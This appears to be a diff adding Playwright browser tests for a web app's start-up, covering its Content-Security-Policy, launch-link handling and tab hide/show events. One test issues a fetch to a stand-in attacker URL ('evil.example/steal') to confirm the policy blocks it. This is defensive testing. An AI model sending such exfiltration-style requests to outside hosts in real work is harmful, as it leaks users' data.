@@ -165,6 +165,47 @@ describe('start-up in Chromium', () => {
     await app.close()
   })
 
+  it('runs under its Content-Security-Policy: the login restored and the socket open, a foreign host refused', async () => {
+    const id = '9150'
+    const token = addUser(h.gateway, { id, nickname: '赵子龙' })
+    setCommentNoticeCount(h.gateway.db, id, 0)
+    const app = await h.openApp({ storage: { token: storedToken(token), userinfo: { id, nickname: '赵子龙', headImgUrl: '' } } })
+    const policy = await app.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toContain("script-src 'self'")
+    expect(policy).toContain("object-src 'none'")
+    await expect.poll(() => h.gateway.hub.byUser.get(id)?.size ?? 0).toBe(1)
+    expect(await app.cspViolations()).toEqual([])
+    const outside = await app.page.evaluate(() => fetch('http://evil.example/steal').then(() => 'sent', () => 'refused'))
+    expect(outside).toBe('refused')
+    expect(await app.cspViolations()).toEqual(['connect-src http://evil.example/steal'])
+    await app.close()
+  })
+
+  it('a launch link leaves the address once taken: a reload does not open the poster again', async () => {
+    const app = await h.openApp({ path: '/?launch=' + encodeURIComponent('zmrx://poster?posterId=12') })
+    await expect.poll(async () => (await pages(app)).at(-1)?.[0]).toBe(DETAIL)
+    expect(new URL(app.page.url()).searchParams.has('launch')).toBe(false)
+    await app.reload()
+    await homeShown(app)
+    await app.page.waitForTimeout(300)
+    expect((await pages(app)).map((p: any) => p[0])).toEqual([HOME])
+    await app.close()
+  })
+
+  it('hiding the tab and showing it again runs onHide and onShow of the page on screen', async () => {
+    const app = await h.openApp()
+    await homeShown(app)
+    await app.evaluate((t) => {
+      const top = (t.navigator as any)().getCurrentPages().at(-1)
+      ;(window as any).__seen = []
+      top.on('hide', () => (window as any).__seen.push('hide'))
+      top.on('show', () => (window as any).__seen.push('show'))
+    })
+    await backToForeground(app)
+    expect(await app.page.evaluate(() => (window as any).__seen)).toEqual(['hide', 'show'])
+    await app.close()
+  })
+
   it.each([
     ['two pieces', 'zmrx://poster?posterId=7&key=abc==&Jump=1', [DETAIL, { posterId: '7', key: 'abc==', Jump: '1' }]],
     ['three pieces', 'zmrx://poster?posterId=7?Jump=1', undefined],
